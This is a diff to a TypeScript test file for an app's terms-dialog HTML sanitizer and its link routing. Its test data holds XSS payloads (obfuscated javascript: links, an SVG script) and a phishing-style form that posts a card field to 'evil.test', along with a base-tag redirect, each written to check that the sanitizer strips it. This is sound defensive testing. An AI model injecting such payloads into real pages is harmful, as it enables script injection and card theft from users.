@@ -5,11 +5,13 @@ import { ToastUtils } from '../helper/alert_message.tsx';
 import { AppLocalizations, setCurrentLocalizations } from '../helper/app_localizations.tsx';
 import { AppSharedPref } from '../helper/app_shared_pref.ts';
 import { SplashScreenModel } from '../models/index.ts';
+import { setDeviceLinks, type DeviceLinks } from '../platform/device_links.ts';
 import { setLogSink } from '../platform/log.ts';
 import { AppNavigator, NavigatorView } from '../platform/navigator/index.ts';
 import { MemoryPreferenceBackend } from '../platform/preferences/backend.ts';
 import { closePreferenceStoreForTests } from '../platform/preferences/store.ts';
 import { MemorySecretBackend } from '../platform/secure_store/secure_store.ts';
+import { overrideSettings } from '../platform/settings.ts';
 import { DialogHelper, registerPrivacyPolicyPage, sanitizeTermsHtml } from './dialog_helper.tsx';
 
 const l10n = new AppLocalizations(
@@ -320,6 +322,13 @@ describe('signUpTerms', () => {
     ['a disguised javascript: link', '<a href=" JaVaScRiPt:alert(1)">x</a><a href="java&#x09;script:alert(1)">y</a>', ['alert(1)'], ['>x</a>', '>y</a>']],
     ['an SVG with a script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(2)">s</a></svg>', ['<script', 'alert(1)', 'alert(2)'], []],
     ['inline styles and formatting', '<h3 style="color: red">Terms</h3><ul><li>One</li></ul>', [], ['style="color: red"', '<li>One</li>']],
+    [
+      'a form and its fields',
+      '<form action="https://evil.test/collect" method="post"><label>Your card</label><input name="card"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.test/b">Send</button></form>',
+      ['<form', 'evil.test', '<input', '<textarea', '<select', '<button'],
+      ['Your card'],
+    ],
+    ['a base address and link targets', '<base href="https://evil.test/"><a href="/terms" target="_top">t</a>', ['<base', 'evil.test', 'target'], ['href="/terms"']],
   ])('sanitising removes %s and keeps the rest', (_label, html, gone, kept) => {
     const out = sanitizeTermsHtml(html);
     for (const g of gone) expect(out).not.toContain(g);
@@ -340,6 +349,46 @@ describe('signUpTerms', () => {
     expect((window as { __pwned?: number }).__pwned).toBeUndefined();
     tapOutside();
     expect(modalCount()).toBe(0);
+  });
+
+  test('a link in the terms never moves the app\'s page: web addresses open in the in-app browser, mail in its app', async () => {
+    const calls: string[] = [];
+    const fake: DeviceLinks = {
+      notificationPermission: () => Promise.resolve('granted'),
+      onResume: () => () => {},
+      openAppSettings: () => Promise.resolve(),
+      openInAppBrowser: (url) => Promise.resolve(void calls.push(`browser ${url}`)),
+      canOpenUrl: () => Promise.resolve(true),
+      openUrl: (url) => Promise.resolve(void calls.push(`outside ${url}`)),
+    };
+    setDeviceLinks(fake);
+    overrideSettings({ shopBaseUrl: 'https://shop.test/' });
+    try {
+      open(() =>
+        DialogHelper.signUpTerms(
+          '<p><a href="https://other.test/privacy">privacy</a> <a href="/page/legal"><b>legal</b></a> ' +
+            '<a href="http://plain.test/x">plain</a> <a href="mailto:help@shop.test">mail</a> <a href="#refunds">refunds</a></p>' +
+            '<h4 id="refunds">Refunds</h4>',
+          navigator,
+        ),
+      );
+      const root = (dialog().querySelector('.dlg-terms__html') as HTMLElement).shadowRoot as ShadowRoot;
+      const link = (text: string) => [...root.querySelectorAll('a')].find((a) => a.textContent === text) as HTMLAnchorElement;
+      const scrolled = vi.fn();
+      (root.getElementById('refunds') as HTMLElement).scrollIntoView = scrolled;
+      // fireEvent answers false when the page's own navigation was cancelled.
+      const followed = ['privacy', 'plain', 'mail', 'refunds'].map((text) => fireEvent.click(link(text)));
+      followed.push(fireEvent.click(link('legal').querySelector('b') as Element));
+      await Promise.resolve();
+      await Promise.resolve();
+      expect(followed).toEqual([false, false, false, false, false]);
+      expect(calls.sort()).toEqual(['browser https://other.test/privacy', 'browser https://shop.test/page/legal', 'outside mailto:help@shop.test']);
+      expect(scrolled).toHaveBeenCalledTimes(1);
+      expect(modalCount()).toBe(1);
+    } finally {
+      setDeviceLinks(null);
+      overrideSettings();
+    }
   });
 
   test('the dialog has a close control named from the translations; it and Escape close the dialog', () => {
